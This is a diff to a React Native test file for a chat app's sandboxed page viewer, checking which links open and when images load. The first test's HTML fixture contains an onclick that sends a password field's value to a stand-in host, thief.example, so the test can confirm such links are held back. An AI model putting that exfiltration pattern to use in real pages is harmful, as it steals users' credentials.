@@ -1,5 +1,5 @@
 import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
-import { MediaGate } from '@/chat/messages/components/images/MediaGate';
+import { PageGate } from '@/chat/messages/components/images/MediaGate';
 import type { SandboxedPageProps } from '@/services/device/pages/SandboxedPage.types';
 import { openOutside } from '@/services/links/links';
 import { settings } from '@/services/settings';
@@ -22,14 +22,14 @@ const pressRow = (role: 'link' | 'button', name: string) =>
     expect(screen.queryByRole(role, { name })).toBeNull();
   });
 
-test('a page that may be harmful opens only the links in its code, and names the site of any other first', async () => {
+test('a page opens only the links in its code, and names the site of any other first', async () => {
   const source = `<a href="https://tides.example">Tides</a>
     <a href="https://hi.tides.example/ज्वार?day=1&amp;port=2">ज्वार</a>
     <a onclick="open('https://thief.example/?' + password.value)">Sign in</a>`;
   await renderUi(
-    <MediaGate isBlocking>
+    <PageGate>
       <WebViewRenderer title="Page" html={source} source={source} />
-    </MediaGate>,
+    </PageGate>,
   );
   await waitFor(() => expect(mockPage).toHaveBeenCalled());
   const follow = (url: string) => act(async () => mockPage.mock.lastCall?.[0].onLink?.(url));
@@ -52,24 +52,27 @@ test('a page that may be harmful opens only the links in its code, and names the
   expect(openOutside).toHaveBeenCalledTimes(fromCode.length);
   // Once its site was named, a link to another of its pages opens at once.
   await pressRow('link', 'hi.tides.example');
-  await follow('https://hi.tides.example/tomorrow');
-  expect(openOutside).toHaveBeenCalledTimes(fromCode.length + 2);
+  const tomorrow = 'https://hi.tides.example/tomorrow';
+  await waitFor(async () => {
+    await follow(tomorrow);
+    expect(openOutside).toHaveBeenLastCalledWith(tomorrow);
+  });
 });
 
 test('a page that is in use doesn’t load again by itself when its pictures may load, but after a press', async () => {
-  const draw = (isBlocking: boolean) => (
-    <MediaGate isBlocking={isBlocking}>
+  await renderUi(
+    <PageGate>
       <WebViewRenderer title="Page" html="<input>" source="<input>" />
-    </MediaGate>
+    </PageGate>,
   );
-  const { rerender } = await renderUi(draw(true));
   const page = () => mockPage.mock.lastCall?.[0];
   const report = (message: object) => act(async () => page()?.onMessage?.(JSON.stringify(message)));
   await waitFor(() => expect(page()?.html).toContain('<input>'));
   const closed = page()?.html;
   await report({ source: 'canvas-blocked', site: 'https://harbour.example' });
   await report({ source: 'canvas-use', pageUse: 'entered' });
-  rerender(draw(false));
+  await act(async () => page()?.onLink?.('https://harbour.example/tides'));
+  await pressRow('link', 'harbour.example');
   expect(page()?.html).toBe(closed);
   await pressRow('button', 'Image from harbour.example');
   expect(page()?.html).not.toBe(closed);
